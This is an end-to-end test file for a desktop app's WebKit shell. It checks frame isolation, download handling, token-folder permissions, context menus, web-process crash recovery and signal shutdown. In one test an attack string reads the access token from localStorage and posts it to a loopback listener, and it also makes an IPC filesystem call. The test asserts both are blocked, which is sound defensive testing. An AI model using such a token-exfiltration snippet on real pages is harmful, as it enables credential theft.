// What a script in the page cannot do to the shell, and how the shell stands up
// to a web process that dies: frames of the app's own files, an object URL
// loaded as a page, the web view's stored data on disk, the browser items kept
// out of the context menu, a crash of the web process with the window signed
// in, a stop by signal that leaves no web process to recover, and one that
// still ends a program stuck in a library call.
import { execFileSync } from 'node:child_process';
import { existsSync, lstatSync, readdirSync, readFileSync } from 'node:fs';
import net from 'node:net';
import path from 'node:path';
import { describe, expect, test } from 'vitest';
import { DEFAULT_BINARY, REPO_ROOT, decodePng, sleep, useE2E, waitFor } from '../harness/index.js';
import { isAlive, startProcess, stopProcess } from '../harness/processes.js';
import { inkOf, textLines, textWords } from '../harness/ink.js';
import { ACCOUNT, pathname, routeTo, signIn, waitForPath } from '../harness/pages.js';

const IDENTIFIER = 'ai.korvane.desktop';
const DATA_DIR = `.local/share/${IDENTIFIER}`;
const CACHE_DIR = `.cache/${IDENTIFIER}`;
const HOME_BASE = 21;
// How long a frame of a local file may take to load before it counts as refused.
const FRAME_LOAD_BOUND_MS = 3000;

// The program runs under the umask most desktops use, whatever the caller's;
// the data folder is there from an earlier run, made as that umask makes it.
const h = useE2E('shell-hardening', {
	binary: '/bin/sh',
	args: ['-c', 'umask 022 && exec "$0"', process.env.KORVANE_E2E_BINARY || DEFAULT_BINARY],
	home: { [`${DATA_DIR}/earlier-run.txt`]: 'left by an earlier version' },
	cloud: { accounts: [ACCOUNT] },
	engine: { seed: 'small' }
});

const ipc = (cmd, args = {}) => h.page.ipc(cmd, args);
const downloads = () => h.home.path('Downloads');
const saved = () => (existsSync(downloads()) ? readdirSync(downloads()).filter((n) => !n.endsWith('.wkdownload')).sort() : []);

async function markPage() {
	await h.page.exec("window.__e2eState = 'kept';");
	return h.page.url();
}

async function expectPageKept(url) {
	expect(await h.page.url()).toBe(url);
	expect(await h.page.exec('return window.__e2eState;')).toBe('kept');
	expect(await ipc('get_python_path')).toEqual({ ok: true, value: 'python' });
}

describe('a signed-in window', () => {
	test('comes up signed in on the dashboard', async () => {
		await waitForPath(h, '/login');
		await signIn(h);
	});

	// A frame of one of the app's files, made by page script; then, from the
	// page, everything a script inside it could do: eval, an inline script, a
	// request that carries the token to another loopback address, a command.
	test.each(['/robots.txt', '/favicon.svg', '/index.html'])('a frame of %s runs nothing and reaches nothing', async (file) => {
		const elsewhere = await h.recorder(`127.0.0.2 listener for ${file}`, { host: '127.0.0.2' });
		const outcome = await h.page.evaluate(
			async (src, port, baseDir, bound) => {
				window.__e2eFrame = [];
				const frame = document.createElement('iframe');
				// A refused frame load fires nothing; one that goes through fires
				// "load" within milliseconds, far inside this bound.
				const settled = new Promise((resolve) => {
					frame.addEventListener('load', () => resolve('load'), { once: true });
					frame.addEventListener('error', () => resolve('error'), { once: true });
					setTimeout(() => resolve('nothing'), bound);
				});
				frame.src = src;
				document.body.append(frame);
				const how = await settled;
				const attack = `
					parent.__e2eFrame.push('ran');
					fetch('http://127.0.0.2:${port}/leak?token=' + encodeURIComponent(localStorage.getItem('korvane_access_token'))).catch(() => {});
					webkit.messageHandlers.ipc.postMessage({ cmd: 'plugin:fs|exists', args: { path: '.korvane/daemon_port', options: { baseDir: ${baseDir} } } })
						.then((answer) => parent.__e2eFrame.push('answer ' + JSON.stringify(answer)), (error) => parent.__e2eFrame.push('error ' + error.message));`;
				const attempt = (fn) => {
					try {
						return fn();
					} catch (error) {
						return `${error.name}`;
					}
				};
				const evaluated = attempt(() => (frame.contentWindow.eval(attack), 'ran'));
				const inline = attempt(() => {
					const doc = frame.contentDocument;
					const script = doc.createElement('script');
					script.textContent = attack;
					(doc.body ?? doc.documentElement).append(script);
					return 'inserted';
				});
				const href = attempt(() => frame.contentWindow.location.href);
				const booted = attempt(() => Object.keys(frame.contentWindow).some((key) => key.startsWith('__sveltekit_')));
				// Whatever the attempts set going has had its round trip once a
				// command of the page's own has had its answer.
				await webkit.messageHandlers.ipc.postMessage({ cmd: 'get_python_path', args: {} });
				frame.remove();
				return { how, evaluated, inline, href, booted, evidence: [...window.__e2eFrame] };
			},
			file,
			elsewhere.port,
			HOME_BASE,
			FRAME_LOAD_BOUND_MS
		);
		expect(outcome.evidence).toEqual([]);
		expect(outcome.evaluated).not.toBe('ran');
		expect(outcome.booted).not.toBe(true);
		expect(outcome.href).not.toContain(file);
		expect(elsewhere.requests).toEqual([]);
		// The page's own commands still work.
		expect(await ipc('plugin:fs|exists', { path: '.korvane/daemon_port', options: { baseDir: HOME_BASE } })).toEqual({ ok: true, value: true });
	});

	test('an object URL made into the window\'s address is saved as a file and leaves the page where it was', async () => {
		await routeTo(h, '/memories');
		const before = await markPage();
		await h.page.exec("location = URL.createObjectURL(new Blob(['<p>x</p>'], { type: 'text/html' }));");
		// The object URL's bytes went to the download folder, not into the window.
		const name = await waitFor(() => saved()[0], { timeout: 15000, message: 'the object URL to be saved as a download' });
		await waitFor(() => readFileSync(path.join(downloads(), name), 'utf8') === '<p>x</p>', { message: `${name} to be written` });
		await expectPageKept(before);
		expect(await pathname(h)).toBe('/memories');
	});

	test('the web view\'s data and cache folders, with the tokens in them, are the user\'s alone', async () => {
		const status = readFileSync(`/proc/${h.program.pid}/status`, 'utf8');
		expect(status).toMatch(/^Umask:\s+0022$/m);
		const token = await h.page.evaluate(() => localStorage.getItem('korvane_access_token'));
		expect(token).toBeTruthy();

		// Everything beneath each folder, with whether group or others could
		// reach it (every folder on the way searchable) and read it.
		const exposed = [];
		let holdsToken = false;
		const walk = (dir, reachable) => {
			for (const entry of readdirSync(dir)) {
				const full = path.join(dir, entry);
				const st = lstatSync(full);
				const mode = st.mode & 0o777;
				if (reachable && mode & 0o044) exposed.push(`${full} ${mode.toString(8)}`);
				if (st.isDirectory()) walk(full, reachable && (mode & 0o011) !== 0);
				else if (st.isFile() && [token, Buffer.from(token, 'utf16le')].some((t) => readFileSync(full).includes(t))) holdsToken = true;
			}
		};
		for (const folder of [DATA_DIR, CACHE_DIR]) {
			const mode = lstatSync(h.home.path(folder)).mode & 0o777;
			expect({ folder, mode: mode.toString(8) }).toEqual({ folder, mode: '700' });
			walk(h.home.path(folder), (mode & 0o011) !== 0);
		}
		expect(exposed).toEqual([]);
		// The folders looked at are the ones the session's tokens are kept in.
		await waitFor(
			() => {
				holdsToken = false;
				walk(h.home.path(DATA_DIR), false);
				return holdsToken;
			},
			{ timeout: 15000, message: 'the access token in the web view\'s stored data' }
		);
		expect(h.home.read(`${DATA_DIR}/earlier-run.txt`)).toBe('left by an earlier version');
	});
});

// A context menu is a popup window of its own on the screen; its items are
// told apart by their lines and words of text, with no OCR.
const openMenus = () => h.x.windowsOfType('POPUP_MENU');

async function rightClick({ x, y }) {
	const g = await h.window.geometry();
	await h.x.click(g.x + x, g.y + y, { button: 3 });
}

/** The words per line of the menu that opened, once its picture holds still; then it is closed with Escape. */
async function readMenu(label) {
	const id = await waitFor(async () => (await openMenus())[0] ?? null, { timeout: 5000, message: `the context menu ${label}` });
	let previous = null;
	let n = 0;
	const words = await waitFor(
		async () => {
			const file = path.join(h.artifacts, `menu-${label.replaceAll(' ', '-')}-${n++ % 2}.png`);
			execFileSync('import', ['-display', h.display, '-window', String(id), `PNG24:${file}`], { env: h.env, timeout: 20000 });
			const ink = inkOf(decodePng(readFileSync(file)));
			const shape = JSON.stringify(textLines(ink).map((line) => textWords(ink, line).length));
			const settled = shape !== '[]' && shape === previous;
			previous = shape;
			return settled && JSON.parse(shape);
		},
		{ timeout: 5000, interval: 200, message: `the text of the context menu ${label}` }
	);
	await h.x.key('Escape');
	await waitFor(async () => !(await h.x.isViewable(id)), { message: `the context menu ${label} to close` });
	return words;
}

const SEARCH_BOX = 'input[placeholder^="Search memories"]';

describe('a right click', () => {
	test("opens no menu on the dashboard's background, and the editing items in a text field", async () => {
		await routeTo(h, '/dashboard');
		await h.page.waitFor(() => document.querySelector('main header h1')?.textContent === 'Dashboard', { message: 'the dashboard' });
		expect(await openMenus()).toEqual([]);
		// A spot of the page that is no link, control or text; the page counts the right clicks it sees.
		const spot = await h.page.evaluate(() => {
			window.__e2eRightClicks = 0;
			addEventListener('contextmenu', () => (window.__e2eRightClicks += 1));
			const main = document.querySelector('main').getBoundingClientRect();
			for (let y = main.bottom - 10; y > main.top; y -= 10) {
				for (let x = main.right - 10; x > main.left; x -= 10) {
					const at = document.elementFromPoint(x, y);
					if (at && !at.closest('a, button, input, textarea, select, label, [role], [contenteditable]') && !at.textContent.trim()) return { x, y };
				}
			}
			return null;
		});
		expect(spot).not.toBeNull();
		await rightClick(spot);
		// A menu, had there been one, is asked for after the page had the event,
		// and shows before the page's next answer comes back through the program.
		await h.page.waitFor(() => window.__e2eRightClicks === 1, { message: 'the page to see the right click' });
		expect(await openMenus()).toEqual([]);

		// Nor did one come later: an open menu would take the next click for
		// itself and close, where this one opens the text field's menu.
		await routeTo(h, '/memories');
		const field = await h.page.evaluate((selector) => {
			const r = document.querySelector(selector).getBoundingClientRect();
			return { x: Math.round(r.left + r.width / 2), y: Math.round(r.top + r.height / 2) };
		}, SEARCH_BOX);
		const g = await h.window.geometry();
		await h.x.click(g.x + field.x, g.y + field.y);
		await h.x.run('xdotool', ['type', '--delay', '30', 'kept']);
		await h.x.key('ctrl+a');
		await rightClick(field);
		// Cut, Copy, Paste, Delete, Select All, Insert Emoji, as a GTK text entry
		// offers them; no Back, Forward, Stop or Reload.
		expect(await readMenu('in the search box')).toEqual([1, 1, 1, 1, 2, 2]);
		expect(await h.page.evaluate(() => window.__e2eRightClicks)).toBe(2);
		await h.x.key('ctrl+a', 'BackSpace');
		await h.page.waitFor((selector) => document.querySelector(selector).value === '', { args: [SEARCH_BOX], message: 'the search box emptied' });
	});
});

// GTK's own window background in its dark variant, which the program asks for.
const TOOLKIT_BACKGROUND = '53,53,53';

// The colour at the window's top left: the page's sidebar, or GTK's own background.
async function windowCorner(file) {
	const { x, y } = await h.window.geometry();
	// As 24-bit RGB: a screen of few colours would otherwise be saved with a palette.
	const saved = path.join(h.artifacts, file);
	execFileSync('import', ['-display', h.display, '-window', 'root', `PNG24:${saved}`], { env: h.env, timeout: 20000 });
	const image = decodePng(readFileSync(saved));
	const o = ((y + 12) * image.width + (x + 12)) * image.channels;
	return [...image.pixels.subarray(o, o + 3)].join(',');
}

const webProcesses = () => h.program.processes().filter((p) => /WebKitWebProcess/.test(p.command));

// The engine requests from `from` on, of one method and path.
const engineCallsSince = (from, method, route) =>
	h.engine.requests.slice(from).filter((r) => r.method === method && r.path === route);

// WebKitWebDriver drops its session when the web process dies (the program and
// its window stay), so from the kill on the page is watched from outside: the
// engine requests that only a signed-in page on a given route sends, and the
// program's own output.

// Every web process of the program is killed: besides the page's, WebKit may
// keep one it no longer uses, or one made ready in advance, and nothing here
// tells which is the page's. Answers the pids killed.
function killWebProcesses() {
	const victims = webProcesses().map((p) => p.pid);
	expect(victims.length).toBeGreaterThan(0);
	for (const pid of victims) {
		try {
			process.kill(pid, 'SIGKILL');
		} catch {
			// ended meanwhile
		}
	}
	return victims;
}
describe('a web process that dies', () => {
	test('is replaced, and the page comes back on its route, signed in, with the tray\'s navigation working', async () => {
		const opened = h.engine.requests.length;
		await routeTo(h, '/settings');
		await waitFor(() => engineCallsSince(opened, 'GET', '/tools/config').length > 0, { message: 'the settings page to read the settings' });
		const killedAt = h.engine.requests.length;
		const victims = killWebProcesses();

		// A new web process, and in it the settings page again: only a signed-in
		// page on /settings reads the settings (a signed-out one is at /login).
		await waitFor(() => webProcesses().some((p) => !victims.includes(p.pid)), { timeout: 15000, message: 'a new web process' });
		expect(webProcesses().filter((p) => victims.includes(p.pid))).toEqual([]);
		await waitFor(() => engineCallsSince(killedAt, 'GET', '/tools/config').length > 0, {
			timeout: 20000,
			message: 'the settings page, loaded again, to read the settings'
		});
		const log = readFileSync(path.join(h.artifacts, 'program.log'), 'utf8');
		expect(log).toContain('the web process of window "main" crashed; loading korvane://localhost/settings again');

		// The tray moves the new page: away to the dashboard and back, when the
		// settings page, opened afresh, reads the settings again.
		const beforeTray = h.engine.requests.length;
		await h.tray.choose('Dashboard');
		await h.tray.choose('Settings');
		await waitFor(() => engineCallsSince(beforeTray, 'GET', '/tools/config').length > 0, {
			timeout: 15000,
			message: 'the settings page, opened again from the tray, to read the settings'
		});
		expect(h.program.isRunning()).toBe(true);
	});

	test('again and again within a minute: after three reloads the window says so in plain text and the program goes on', async () => {
		const programLog = () => readFileSync(path.join(h.artifacts, 'program.log'), 'utf8');
		const gaveUp = 'the web process of window "main" crashed again; the page is not loaded again';
		// The test before reloaded once; two more reloads are allowed. Each web
		// process is killed once its page runs (WebKit itself cannot take a web
		// process that dies while it is being started).
		for (let kill = 2; kill <= 3; kill += 1) {
			const killedAt = h.engine.requests.length;
			killWebProcesses();
			await waitFor(() => engineCallsSince(killedAt, 'GET', '/tools/config').length > 0, {
				timeout: 20000,
				message: `the settings page in web process ${kill + 1}`
			});
		}
		expect(programLog()).not.toContain(gaveUp);
		const pageCorner = await waitFor(
			async () => {
				const corner = await windowCorner('page-screen.png');
				return corner !== TOOLKIT_BACKGROUND && corner.split(',').every((c) => Number(c) < 40) && corner;
			},
			{ message: 'the page drawn again' }
		);
		killWebProcesses();
		await waitFor(() => programLog().includes(gaveUp), { timeout: 15000, message: 'the program to give up on the page' });
		expect(h.program.isRunning()).toBe(true);
		expect(await h.window.isVisible()).toBe(true);
		// The window now shows the program's own text on GTK's background where
		// the page's sidebar was.
		await waitFor(async () => (await windowCorner('gave-up-screen.png')) === TOOLKIT_BACKGROUND, {
			message: `the plain text in the window, in place of the page's ${pageCorner}`
		});
	});
});

// The program's own output of the run under test.
const programLog = () => readFileSync(path.join(h.artifacts, 'program.log'), 'utf8');

describe('a stop by signal', () => {
	// The web processes first, so that the program is told of a crashed web
	// process rather than of a lost network process.
	const others = (program) => {
		const rest = program.processes().filter((p) => p.pid !== program.pid);
		const web = rest.filter((p) => /WebKitWebProcess/.test(p.command));
		return [...web, ...rest.filter((p) => !web.includes(p))].map((p) => p.pid);
	};
	test.each([
		['SIGTERM to the program alone', 'SIGTERM', async () => {}],
		// As the terminal sends it to the whole foreground group; the web process
		// often dies before the program has handled its own.
		["SIGINT to the program and its web and network processes at once, as a terminal's Ctrl-C", 'SIGINT', async (program) => {
			for (const pid of others(program)) process.kill(pid, 'SIGINT');
		}]
	])('%s: status 0, and no web process is loaded again', async (_, signal, before) => {
		await h.restart();
		await waitForPath(h, '/dashboard');
		const program = h.program;
		expect(webProcesses().length).toBeGreaterThan(0);
		const from = programLog().length;
		await before(program);
		process.kill(program.pid, signal);
		expect(await program.waitForExit({ timeout: 20000 })).toBe(0);
		expect(programLog().slice(from)).not.toMatch(/web process of window|crashed|killed by signal/);
	});
});

// GTK connects to the session bus on the loop's thread while the window's web
// view is made, with no time limit: a bus that accepts and never answers holds
// the program there for good, before any window shows.
describe('a stop by signal to a program stuck on a session bus that never answers', () => {
	test.each([
		// signals (a second one 1 s after the first), status, its one line, the bound after the last signal
		['SIGTERM', ['SIGTERM'], 143, 'did not stop in time (5 s after SIGTERM); ending it now', 10_000],
		['SIGINT, then SIGINT again', ['SIGINT', 'SIGINT'], 130, 'did not stop in time; a second SIGINT ends it now', 3_000]
	])('%s ends it all the same', async (label, signals, status, line, boundMs) => {
		const socket = path.join(h.homeDir, `hung-bus-${status}.sock`);
		const held = [];
		const bus = net.createServer((connection) => held.push(connection));
		await new Promise((resolve) => bus.listen(socket, resolve));
		const log = path.join(h.artifacts, `stuck-${status}.log`);
		// The program users run, straight: no WebDriver session reaches a program in this state.
		const program = startProcess(`stuck program (${label})`, path.join(REPO_ROOT, 'out/korvane'), [], {
			env: { ...h.env, DBUS_SESSION_BUS_ADDRESS: `unix:path=${socket}` },
			logFile: log
		});
		try {
			await program.started;
			await waitFor(() => held.length > 0, { timeout: 60_000, message: 'the program to connect to the bus' });
			for (const [i, signal] of signals.entries()) {
				if (i > 0) await sleep(1000);
				expect(isAlive(program.pid)).toBe(true);
				process.kill(program.pid, signal);
			}
			await waitFor(() => program.exited, { timeout: boundMs, message: `the stuck program to end after ${label}` });
			expect(program.exitCode).toBe(status);
			const said = readFileSync(log, 'utf8').split('\n').filter((l) => /did not stop/.test(l));
			expect(said).toEqual([`KORVANE: the program ${line}`]);
		} finally {
			await stopProcess(program);
			for (const connection of held) connection.destroy();
			await new Promise((resolve) => bus.close(resolve));
		}
	});
});
